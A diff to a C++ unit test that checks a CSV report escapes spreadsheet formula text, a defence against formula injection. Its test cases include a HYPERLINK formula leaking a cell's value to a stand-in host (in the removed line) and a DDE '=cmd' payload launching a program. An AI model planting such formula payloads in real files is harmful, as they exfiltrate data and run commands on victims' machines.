@@ -90,8 +90,7 @@ TEST(CsvReportTest, FormulaTextsAreWrittenAsText) {
     const char* written;
   };
   const Case cases[] = {
-      {"=HYPERLINK(\"http://e.example/?leak=\"&B2;\"x\")",
-       "\"'=HYPERLINK(\"\"http://e.example/?leak=\"\"&B2;\"\"x\"\")\""},
+      {"=HYPERLINK(\"?leak=\"&B2;\"x\")", "\"'=HYPERLINK(\"\"?leak=\"\"&B2;\"\"x\"\")\""},
       {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
       {"+7", "'+7"},
       {"-12,5", "'-12,5"},
